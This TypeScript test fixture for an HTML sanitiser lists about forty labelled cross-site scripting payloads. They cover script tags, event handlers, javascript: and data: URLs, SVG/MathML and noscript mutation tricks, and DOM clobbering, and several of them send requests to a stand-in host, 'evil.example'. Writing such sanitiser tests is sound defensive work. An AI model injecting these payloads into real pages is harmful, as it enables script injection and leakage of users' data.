/**
 * Hostile HTML for the sanitised content view: each entry tries to run a script, fire a
 * handler or reach an address of its own. The browser test reads `HOSTILE_HOST`: no request
 * may go there, no dialog may open and no `window.pwned*` may be set.
 */
export const HOSTILE_HOST = 'evil.example';
const E = `https://${HOSTILE_HOST}`;

export const HOSTILE_HTML: readonly [string, string][] = [
  ['a script tag', `<script>window.pwnedScript = 1; alert(1); fetch('${E}/script')</script>`],
  ['a script split by a comment', `<scr<!-- -->ipt>window.pwnedSplit=1</script>`],
  ['an image error handler', `<img src="x" onerror="window.pwnedImg=1;alert(1)">`],
  ['a handler in capitals without quotes', `<IMG SRC=# ONERROR=window.pwnedCaps=1>`],
  ['a body load handler', `<body onload="window.pwnedBody=1">`],
  ['a focus handler with autofocus', `<input autofocus onfocus="window.pwnedFocus=1">`],
  ['a details toggle handler', `<details open ontoggle="window.pwnedToggle=1">x</details>`],
  ['a javascript: link', `<a href="javascript:window.pwnedLink=1">enlace</a>`],
  ['a javascript: link with entities and spaces', `<a href=" &#106;ava&#x09;script:window.pwnedEntity=1">enlace</a>`],
  ['a data: link', `<a href="data:text/html,<script>window.pwnedData=1</script>">datos</a>`],
  ['a data: picture', `<img src="data:image/svg+xml,<svg onload='window.pwnedDataImg=1'/>">`],
  ['an SVG with a load handler', `<svg onload="window.pwnedSvg=1"><circle r="4"/></svg>`],
  ['an SVG script', `<svg><script>window.pwnedSvgScript=1</script></svg>`],
  ['an SVG animate of a link', `<svg><a><animate attributeName="href" values="javascript:window.pwnedAnim=1"/><text y="20">x</text></a></svg>`],
  ['an SVG image to an outside address', `<svg><image href="${E}/svg-image.png"/></svg>`],
  ['MathML with a link', `<math><mtext><a href="javascript:window.pwnedMath=1">m</a></mtext></math>`],
  ['MathML mglyph namespace confusion', `<math><mtext><table><mglyph><style><img src=x onerror="window.pwnedMglyph=1">`],
  ['an iframe srcdoc', `<iframe srcdoc="<script>parent.pwnedSrcdoc=1</script>"></iframe>`],
  ['an iframe to an outside address', `<iframe src="${E}/frame"></iframe>`],
  ['an iframe of a YouTube look-alike host', `<iframe src="https://www.youtube.com.${HOSTILE_HOST}/embed/abc"></iframe>`],
  ['an iframe of javascript:', `<iframe src="javascript:parent.pwnedFrameJs=1"></iframe>`],
  ['a meta refresh', `<meta http-equiv="refresh" content="0;url=${E}/refresh">`],
  ['a base address', `<base href="${E}/">`],
  ['a link to a style sheet', `<link rel="stylesheet" href="${E}/style.css">`],
  ['an object', `<object data="${E}/object.swf"></object>`],
  ['an embed', `<embed src="${E}/embed.swf">`],
  ['a form with a button', `<form action="${E}/form"><input name="q" value="x"><button>Enviar</button></form>`],
  ['a button with a form action', `<button formaction="javascript:window.pwnedFormaction=1">b</button>`],
  ['a style element fetching', `<style>@import url(${E}/import.css); body{background:url(${E}/bg.png)}</style>`],
  ['a style attribute fetching', `<p style="background-image:url(${E}/inline.png)">p</p>`],
  ['a style attribute covering the screen', `<div style="position:fixed;inset:0;z-index:99999;background:red">tapa</div>`],
  ['a style attribute with escapes', `<p style="color:red;background:\\75rl(${E}/esc.png)">p</p>`],
  ['a video poster', `<video poster="${E}/poster.png" src="${E}/video.mp4"></video>`],
  ['an audio source', `<audio src="${E}/audio.mp3" autoplay></audio>`],
  ['a picture source set', `<picture><source srcset="${E}/set.png"><img src="x" onerror="window.pwnedPicture=1"></picture>`],
  ['a noscript breakout', `<noscript><p title="</noscript><img src=x onerror=window.pwnedNoscript=1>"></noscript>`],
  ['a template', `<template><img src=x onerror=window.pwnedTemplate=1></template>`],
  ['broken markup around a handler', `<p <img src=x onerror=window.pwnedBroken=1>>`],
  ['an unclosed attribute', `<a href="https://velmara.bo" onclick="window.pwnedUnclosed=1>x`],
  ['a textarea breakout', `<textarea><img src=x onerror=window.pwnedTextarea=1></textarea>`],
  ['DOM clobbering by id and name', `<img name="getElementById"><form id="pwnedClobber"></form><a id="defaultView">x</a>`],
  ['a ping link', `<a href="https://velmara.bo" ping="${E}/ping">p</a>`],
  ['a link prefetch', `<link rel="prefetch" href="${E}/prefetch">`],
];
